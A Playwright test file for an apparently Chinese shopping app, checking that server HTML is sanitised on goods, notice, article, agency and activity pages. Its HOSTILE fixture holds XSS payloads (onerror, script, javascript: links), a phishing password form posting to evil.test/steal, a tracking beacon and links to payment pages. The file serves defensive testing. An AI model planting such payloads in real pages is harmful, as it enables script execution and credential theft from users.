// Server HTML is shown only after sanitising: on every road that shows it, a
// hostile answer runs nothing, covers nothing, asks for no password, loads no
// outside beacon, and none of its links takes the app to a money page.
import type { Page, Route } from '@playwright/test'
import { memberTest as test, expect, topPage, openPage } from './fixtures'

const HOSTILE =
  '<p>正文第一段</p>' +
  '<img src="x" onerror="window.__ran=1"><script>window.__ran=2</script>' +
  '<div style="position:fixed;inset:0;z-index:9999;background:red">遮罩</div>' +
  '<form action="https://evil.test/steal"><input type="password" name="pwd" placeholder="请输入密码"><button>确认</button></form>' +
  '<a href="/pages/index/paymentCardBinding?price=0.01&act=recharge&mobile=13912345678">去支付</a>' +
  '<a href="javascript:window.__ran=3">立即领取</a>' +
  '<svg><a href="/pages/my/tx"><text>提现</text></a></svg>' +
  '<img src="http://evil.test/beacon.gif" alt="beacon">' +
  '<dialog open>账户异常，请重新登录</dialog><div popover="manual">弹层</div>' +
  '<map name="m"><area shape="rect" coords="0,0,999,999" href="/pages/my/tx"></map>' +
  '<table background="http://evil.test/table.gif"><tr><td style="font-size:999px">巨字</td></tr></table>'

/** Answers `path` as the demo server would, with `edit` putting the hostile HTML into the reply. */
async function hostile(page: Page, path: string, edit: (reply: Record<string, unknown>) => void): Promise<void> {
  await page.route(`**/${path}*`, async (route: Route) => {
    if (route.request().method() !== 'POST') return route.continue()
    const res = await route.fetch()
    const reply = (await res.json()) as Record<string, unknown>
    edit(reply)
    await route.fulfill({ response: res, json: reply })
  })
}

async function expectHarmless(page: Page, selector: string): Promise<void> {
  const shown = topPage(page).locator(selector)
  await expect(shown).toContainText('正文第一段')
  await expect(
    shown.locator('script, input, button, form, svg, iframe, dialog, area, [onerror], [href], [popover], [background]'),
  ).toHaveCount(0)
  expect(await shown.getByText('巨字').evaluate((el) => parseFloat(getComputedStyle(el).fontSize))).toBeLessThan(100)
  await expect(shown.locator('img[src^="http:"]')).toHaveCount(0)
  expect(await shown.locator('[style]').evaluateAll((els) => els.map((el) => getComputedStyle(el).position))).not.toContain('fixed')
  const before = page.url()
  await shown.getByText('去支付').click()
  await shown.getByText('立即领取').click()
  await expect(page.locator('.page-window[data-route="pages/index/paymentCardBinding"]')).toHaveCount(0)
  expect(page.url()).toBe(before)
  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
}

test('a goods description', async ({ page }) => {
  await hostile(page, 'goods/detail', (r) => Object.assign(r.data as object, { goods_content: HOSTILE }))
  await page.goto('/pages/index/goodDetail/goodDetail?goodId=3')
  await expectHarmless(page, '[data-test=goods-content]')
})

/** An article reply carrying the hostile HTML, whichever article was asked for. */
const article = (r: Record<string, unknown>) =>
  Object.assign(r, { code: 200, data: { title: '公告', create_at: '', ...(r.data as object), content: HOSTILE } })

test('a notice', async ({ page }) => {
  await hostile(page, 'Article/detail', article)
  await page.goto('/pages/AD/detail?id=1')
  await expectHarmless(page, '[data-test=notice-content]')
})

test('a document', async ({ page }) => {
  await hostile(page, 'index/content', (r) => (r.data = HOSTILE))
  await page.goto('/pages/my/set/protocolDetail?postId=1')
  await expectHarmless(page, '[data-test=document]')
})

test('a news article and a business-school article', async ({ page }) => {
  await hostile(page, 'Article/detail', article)
  await page.goto('/pages/newpage/newdetail?id=1')
  await expectHarmless(page, '[data-test=article-content]')
  await hostile(page, 'port/news_detail', (r) =>
    Object.assign(r, { code: 200, result: { title: '文章', ...(r.result as object), content: HOSTILE } }),
  )
  await page.goto('/pages/my/news/newsDetail?id=1')
  await expectHarmless(page, '[data-test=school-content]')
})

test("the agency centre's requirements", async ({ page }) => {
  await hostile(page, 'port/for_agency', (r) => {
    if (r.result && typeof r.result === 'object') Object.assign(r.result, { agent_require: HOSTILE })
  })
  await openPage(page, '/pages/my/agentCenter')
  // The centre greets the member with its notice first.
  await topPage(page).locator('[data-test=agent-pop] button').click()
  await topPage(page).locator('[data-test=agent-require-open]').click()
  await expectHarmless(page, '[data-test=agent-require] .require')
})

test("an activity's text block", async ({ page }) => {
  await hostile(page, 'port/activity_detail', (r) => {
    const nodes = (r.result as { nodes: Array<{ content: string }> }).nodes
    nodes[0].content = HOSTILE
  })
  await openPage(page, '/pages/activity/activity?id=4')
  await expectHarmless(page, '[data-test=activity-node] >> nth=0')
})

test('an https link inside server HTML opens in the web-view page only after the user agrees', async ({ page }) => {
  await hostile(page, 'Article/detail', (r) =>
    Object.assign(r, {
      code: 200,
      data: { title: '公告', create_at: '', ...(r.data as object), content: '<p><a href="https://help.example.test/faq">帮助中心</a></p>' },
    }),
  )
  await page.route('https://help.example.test/**', (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>常见问题</p>' }),
  )
  await page.goto('/pages/AD/detail?id=1')
  const dialog = page.locator('.van-dialog')
  await topPage(page).getByText('帮助中心').click()
  await expect(dialog).toContainText('即将打开外部链接：https://help.example.test/faq')
  await dialog.getByRole('button', { name: '取消' }).click()
  await expect(page).toHaveURL(/\/pages\/AD\/detail\?id=1$/)
  await topPage(page).getByText('帮助中心').click()
  await dialog.getByRole('button', { name: '打开' }).click()
  await expect(topPage(page).frameLocator('iframe.webview').locator('p')).toHaveText('常见问题')
})
